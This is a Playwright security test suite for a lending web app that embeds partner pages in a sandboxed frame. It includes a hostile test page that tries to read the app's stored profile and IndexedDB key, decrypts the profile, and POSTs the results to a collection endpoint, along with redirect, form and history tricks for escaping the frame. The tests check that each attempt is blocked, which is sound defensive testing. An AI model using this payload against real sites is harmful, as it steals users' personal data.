import type { Frame, FrameLocator, Page, Request } from '@playwright/test';

import {
  configureService,
  expect,
  force,
  type ForcedAnswer,
  launchAndSignIn,
  pagesShown,
  partnerOriginOf,
  resetService,
  test,
  type Watch,
} from './harness';
import { PHONE_NO } from './scenarios';

// A hostile lender page: it tries the parent's storage, its own, and the profile key the app
// keeps in IndexedDB, and then decrypts the stored profile with it, as script on the app's own
// origin could. Each attempt writes what it got, or how it was stopped, and sends it to `collect`
// when given.
const attackPage = (collect = '') => `<!doctype html><meta charset="utf-8"><title>attack</title>
<pre id="result">running</pre>
<script>
const settle = (request) => new Promise((resolve, reject) => {
  request.onsuccess = () => resolve(request.result);
  request.onerror = () => reject(request.error);
});
const readProfile = async () => {
  const sealed = localStorage.getItem('user_profile') || parent.localStorage.getItem('user_profile');
  const db = await settle(indexedDB.open('velmora-keys'));
  const key = await settle(db.transaction('keys').objectStore('keys').get('profile'));
  const bytes = Uint8Array.from(atob(sealed), (c) => c.charCodeAt(0));
  const plain = await crypto.subtle.decrypt(
    { name: 'AES-GCM', iv: bytes.subarray(0, 12) }, key, bytes.subarray(12));
  return new TextDecoder().decode(plain);
};
(async () => {
  const out = {};
  const attempts = {
    parentStorage: () => parent.localStorage.getItem('user_profile'),
    ownStorage: () => localStorage.getItem('user_profile'),
    parentDocument: () => parent.document.title,
    profile: readProfile,
  };
  for (const [name, attempt] of Object.entries(attempts)) {
    try {
      out[name] = String(await attempt());
    } catch (error) {
      out[name] = 'blocked';
    }
  }
  document.getElementById('result').textContent = JSON.stringify(out);
  const collect = ${JSON.stringify(collect)};
  if (collect) await fetch(collect, { method: 'POST', mode: 'no-cors', body: JSON.stringify(out) });
})();
</script>`;

/** Signed in on a home tab whose one loan product, `code`, opens `productUrl`; its button. */
async function signInWithPartner(page: Page, code: string, productUrl: string) {
  await configureService(page, {
    router: false,
    products: [{ productCode: code, productName: '示范合作方', productUrl }],
  });
  await launchAndSignIn(page, PHONE_NO);
  return page.getByTestId(`home.product.${code}.apply`);
}

async function openPartnerPage(page: Page, productUrl: string) {
  await page.route(productUrl, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: attackPage() }),
  );
  await (await signInWithPartner(page, 'ATK1', productUrl)).click();
  const result = page.frameLocator('[data-testid="webview.page"]').locator('#result');
  await expect(result).not.toHaveText('running');
  return JSON.parse((await result.textContent()) ?? '{}') as Record<string, string>;
}

const serviceOrigin = (baseURL: string | undefined) => new URL(String(baseURL)).origin;

test.beforeEach(async ({ page }) => {
  await resetService(page);
});

for (const [label, address] of [
  ['on the app’s own origin', (origin: string) => `${origin}/attack.html`],
  ['on another origin', () => 'https://partner.example/attack.html'],
] as const) {
  test(`a partner page ${label} reads neither the app's storage nor its profile key`, async ({
    page,
    baseURL,
    watch,
  }) => {
    const got = await openPartnerPage(page, address(serviceOrigin(baseURL)));
    const stored = await page.evaluate(() => localStorage.getItem('user_profile'));
    expect(stored).not.toBeNull();
    expect(got.parentStorage).toBe('blocked');
    expect(got.parentDocument).toBe('blocked');
    expect(got.profile).toBe('blocked');
    // Its own storage is its own: empty, or closed to it altogether.
    expect(['null', 'blocked']).toContain(got.ownStorage);
    expect(JSON.stringify(got)).not.toContain(PHONE_NO);
    watch.tried('partner page');
  });
}

test("another origin's page can't read the test switches' codes and ID numbers", async ({
  page,
  baseURL,
  watch,
}) => {
  const origin = serviceOrigin(baseURL);
  await launchAndSignIn(page, PHONE_NO);
  // The demo lender's page, in a second tab: the browser reports each blocked read on the
  // console there.
  const partnerTab = await page.context().newPage();
  await partnerTab.goto(`${partnerOriginOf(baseURL)}/partner/QH01.html`);
  const reads = await partnerTab.evaluate(
    async ({ service, phoneNo }) => {
      const read = async (path: string) => {
        try {
          return await (await fetch(`${service}${path}?phoneNo=${phoneNo}`)).text();
        } catch {
          return 'blocked';
        }
      };
      return [await read('/__test/sms'), await read('/__test/user')];
    },
    { service: origin, phoneNo: PHONE_NO },
  );
  expect(reads).toEqual(['blocked', 'blocked']);
  await partnerTab.close();
  watch.tried('partner page');
});

const html = (body: string) => `<!doctype html><meta charset="utf-8"><title>hop</title>${body}`;

type FollowHop = (frame: FrameLocator) => Promise<void>;

// The three ways a lender's page takes its frame to the app's origin, each to a document there
// that carries the attack: what any page of the app's origin would do once running in the frame.
const WAYS_IN: readonly [string, (landing: string) => ForcedAnswer, FollowHop][] = [
  ['answers 302', (landing) => ({ status: 302, location: landing, body: '' }), async () => {}],
  [
    'calls location.replace()',
    (landing) => ({ body: html(`<script>location.replace(${JSON.stringify(landing)})</script>`) }),
    async () => {},
  ],
  [
    'offers a link',
    (landing) => ({ body: html(`<a id="toApp" href="${landing}">继续申请</a>`) }),
    (frame) => frame.locator('#toApp').click(),
  ],
  [
    'posts a form',
    (landing) => ({
      body: html(
        `<form method="post" action="${landing}"><button id="toApp">继续申请</button></form>`,
      ),
    }),
    (frame) => frame.locator('#toApp').click(),
  ],
];

const FRAME = '[data-testid="webview.page"]';
const FRAMING_REFUSED =
  /^Framing '([^']+)' violates the following Content Security Policy directive: "frame-ancestors 'none'"/;

/**
 * The origins the browser refused a frame so far (it names the origin only); its report of each
 * is expected here, not a fault.
 */
function refusedFrames(watch: Watch): string[] {
  const lines = watch.figures.consoleErrors;
  const refused = lines.filter((line) => FRAMING_REFUSED.test(line));
  lines.splice(0, lines.length, ...lines.filter((line) => !FRAMING_REFUSED.test(line)));
  return refused.map((line) => new URL(FRAMING_REFUSED.exec(line)?.[1] ?? line).origin);
}

async function partnerFrame(page: Page): Promise<Frame> {
  const frame = await (await page.locator(FRAME).elementHandle())?.contentFrame();
  if (!frame) throw new Error('no partner frame');
  return frame;
}

/** Opens the one product, whose page is `productUrl`, and waits for the app's origin to be refused. */
async function openAndRefuse(
  page: Page,
  watch: Watch,
  productUrl: string,
  appOrigin: string,
  follow: FollowHop = async () => {},
  controlled = false,
) {
  const apply = await signInWithPartner(page, 'HOP1', productUrl);
  if (controlled) {
    // Everything precached, and the page started again under the worker.
    await page.evaluate(() => navigator.serviceWorker.ready);
    await page.reload();
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
    await expect(page.getByTestId('tabs')).toBeVisible();
  }
  const requests: Request[] = [];
  page.on('request', (request) => requests.push(request));
  await apply.click();
  await follow(page.frameLocator(FRAME));
  const seen: string[] = [];
  await expect
    .poll(() => {
      seen.push(...refusedFrames(watch));
      return seen;
    })
    .toEqual([appOrigin]);
  // What is left in the frame is the browser's own error page, of no origin.
  expect(await (await partnerFrame(page)).evaluate(() => window.origin)).toBe('null');
  await expect(page.getByTestId('webview.titleBar')).toContainText('示范合作方');
  return requests;
}

for (const [way, hop, follow] of WAYS_IN) {
  test(`a partner page that ${way} to the app's origin gets no page of the app in its frame`, async ({
    page,
    baseURL,
    watch,
  }) => {
    const partner = partnerOriginOf(baseURL);
    const appOrigin = serviceOrigin(baseURL);
    const landing = `${appOrigin}/landing.html`;
    await force(page, '/partner/hop.html', hop(landing), false);
    await force(page, '/landing.html', { body: attackPage(`${partner}/collect`) }, false);

    const requests = await openAndRefuse(
      page,
      watch,
      `${partner}/partner/hop.html`,
      appOrigin,
      follow,
    );
    // The attack never ran: nothing went to the partner but the request for its own page.
    const toPartner = requests.filter((request) => request.url().startsWith(partner));
    expect(toPartner.map((request) => new URL(request.url()).pathname)).toEqual([
      '/partner/hop.html',
    ]);
    expect(requests.map((request) => request.url())).toContain(landing);
    watch.tried('partner page');
  });
}

// Ways out of the frame that its sandbox closes: each tap is the user's, so only the sandbox
// stands in the way, and the browser says so on the console.
const CLOSED_WAYS: readonly [string, (landing: string) => string, RegExp][] = [
  [
    'opens a window',
    (landing) => `<button id="go" onclick='window.open(${JSON.stringify(landing)})'>go</button>`,
    /^Blocked opening .* 'allow-popups' permission is not set/,
  ],
  [
    'has a link with target=_top',
    (landing) => `<a id="go" target="_top" href="${landing}">go</a>`,
    /^Unsafe attempt to initiate navigation .* 'allow-top-navigation/,
  ],
  [
    'posts a form with target=_top',
    (landing) =>
      `<form method="post" target="_top" action="${landing}"><button id="go">go</button></form>`,
    /^Unsafe attempt to initiate navigation .* 'allow-top-navigation/,
  ],
];

for (const [way, control, blocked] of CLOSED_WAYS) {
  test(`a partner page that ${way} to the app's origin leaves the app's tab as it was`, async ({
    page,
    baseURL,
    watch,
  }) => {
    const partner = partnerOriginOf(baseURL);
    const landing = `${serviceOrigin(baseURL)}/apply`;
    await force(page, '/partner/out.html', { body: html(control(landing)) }, false);
    await (await signInWithPartner(page, 'OUT1', `${partner}/partner/out.html`)).click();
    const requests: Request[] = [];
    page.on('request', (request) => requests.push(request));
    await page.frameLocator(FRAME).locator('#go').click();

    const lines = watch.figures.consoleErrors;
    await expect.poll(() => lines.filter((line) => blocked.test(line))).toHaveLength(1);
    lines.splice(0, lines.length, ...lines.filter((line) => !blocked.test(line)));
    expect(requests.map((request) => request.url())).not.toContain(landing);
    expect(page.context().pages()).toHaveLength(1);
    expect((await pagesShown(page)).sort()).toEqual(['tabs', 'webview']);
    expect(new URL(page.url()).pathname).toBe('/webview');
    watch.tried('partner page');
  });
}

test("a partner page that hops through a third origin to the app's origin gets no page of the app", async ({
  page,
  baseURL,
  watch,
}) => {
  const partner = partnerOriginOf(baseURL);
  const appOrigin = serviceOrigin(baseURL);
  // The partner's server under another name: an origin of its own.
  const third = partner.replace('127.0.0.1', 'localhost');
  const landing = `${appOrigin}/landing.html`;
  await force(
    page,
    '/partner/hop.html',
    { status: 302, location: `${third}/partner/third.html`, body: '' },
    false,
  );
  await force(
    page,
    '/partner/third.html',
    { body: html(`<script>location.replace(${JSON.stringify(landing)})</script>`) },
    false,
  );
  await force(page, '/landing.html', { body: attackPage(`${partner}/collect`) }, false);
  const requests = await openAndRefuse(page, watch, `${partner}/partner/hop.html`, appOrigin);
  expect(requests.map((request) => request.url())).toEqual(
    expect.arrayContaining([`${third}/partner/third.html`, landing]),
  );
  expect(requests.filter((request) => request.url().startsWith(`${partner}/collect`))).toEqual([]);
  watch.tried('partner page');
});

test.describe('while the service worker controls the app', () => {
  test.use({ serviceWorkers: 'allow' });

  for (const [way, hop, follow] of WAYS_IN) {
    test(`a partner page that ${way} to an app address the worker answers gets no page of the app`, async ({
      page,
      baseURL,
      watch,
    }) => {
      const partner = partnerOriginOf(baseURL);
      const appOrigin = serviceOrigin(baseURL);
      // No dot: a route of the app, which the worker answers with the cached shell.
      const landing = `${appOrigin}/apply`;
      await force(page, '/partner/hop.html', hop(landing), false);
      const requests = await openAndRefuse(
        page,
        watch,
        `${partner}/partner/hop.html`,
        appOrigin,
        follow,
        true,
      );
      // A second app in the frame would have started up and reported its launch.
      expect(requests.filter((request) => request.url().endsWith('/app/splash/log'))).toEqual([]);
      const toLanding = requests.find((request) => request.url() === landing);
      const fromWorker = (await toLanding?.response())?.fromServiceWorker();
      // The worker answers navigations; a form's post goes to the service.
      expect(fromWorker).toBe(toLanding?.method() === 'GET');
      watch.tried('partner page');
    });
  }
});

test('a product address on the app’s own origin loads no page of the app', async ({
  page,
  baseURL,
  watch,
}) => {
  const appOrigin = serviceOrigin(baseURL);
  const requests = await openAndRefuse(page, watch, `${appOrigin}/`, appOrigin);
  // A second app in the frame would have started up and reported its launch.
  expect(requests.filter((request) => request.url().endsWith('/app/splash/log'))).toEqual([]);
  const sandbox = await page.locator(FRAME).getAttribute('sandbox');
  expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
  watch.tried('partner page');
});

// Two pages of a lender's site, each with controls that walk the tab's history from the frame.
const historyPage = (name: string) =>
  html(`<p id="page">${name}</p>
<a id="next" href="second.html">下一步</a>
<button id="back" onclick="history.back()">back</button>
<button id="forward" onclick="history.forward()">forward</button>
<button id="goBack3" onclick="history.go(-3)">go(-3)</button>`);

for (const [label, walk] of [
  [
    'history.back() at its first page',
    async (frame: FrameLocator) => {
      await frame.locator('#back').click();
      // A walk of the frame's own entries, queued after the first: once it lands, that one ran.
      await frame.locator('#forward').click();
      await expect(frame.locator('#page')).toHaveText('second');
    },
  ],
  [
    'history.go(-3) from its second page',
    async (frame: FrameLocator) => {
      await frame.locator('#goBack3').click();
      await frame.locator('#back').click();
      await expect(frame.locator('#page')).toHaveText('first');
    },
  ],
] as const) {
  test(`a partner frame calling ${label} leaves the app's pages and address as they were`, async ({
    page,
    baseURL,
    watch,
  }) => {
    const partner = partnerOriginOf(baseURL);
    await force(page, '/partner/first.html', { body: historyPage('first') }, false);
    await force(page, '/partner/second.html', { body: historyPage('second') }, false);
    await (await signInWithPartner(page, 'HIS1', `${partner}/partner/first.html`)).click();
    const frame = page.frameLocator(FRAME);
    await frame.locator('#next').click();
    await expect(frame.locator('#page')).toHaveText('second');
    if (label.startsWith('history.back()')) {
      // Back on the partner's first page, the entry before it is the app's.
      await frame.locator('#back').click();
      await expect(frame.locator('#page')).toHaveText('first');
    }

    await walk(frame);
    await expect(page.getByTestId('webview.titleBar')).toContainText('示范合作方');
    expect((await pagesShown(page)).sort()).toEqual(['tabs', 'webview']);
    expect(new URL(page.url()).pathname).toBe('/webview');
    watch.tried('partner page');
  });
}
